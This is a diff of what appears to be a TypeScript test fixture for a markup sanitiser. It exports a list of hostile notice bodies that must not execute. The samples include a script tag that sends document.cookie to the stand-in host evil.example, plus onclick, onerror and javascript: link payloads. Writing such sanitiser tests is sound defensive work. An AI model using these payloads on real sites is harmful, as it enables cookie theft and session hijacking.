@@ -67,7 +67,7 @@ const BODIES = [
 ] as const;
 
 /** Markup a careless or hostile editor left in a notice: none of it may run or load. */
-const HOSTILE_BODIES = [
+export const HOSTILE_BODIES = [
   '<p>Please read carefully.</p><script>document.location="https://evil.example/?c="+document.cookie</script>',
   '<p onclick="alert(\'clicked\')">Tap here for details</p><img src="missing.png" onerror="alert(\'img\')">',
   '<p>Download the form <a href="javascript:alert(\'form\')">here</a>.</p>',
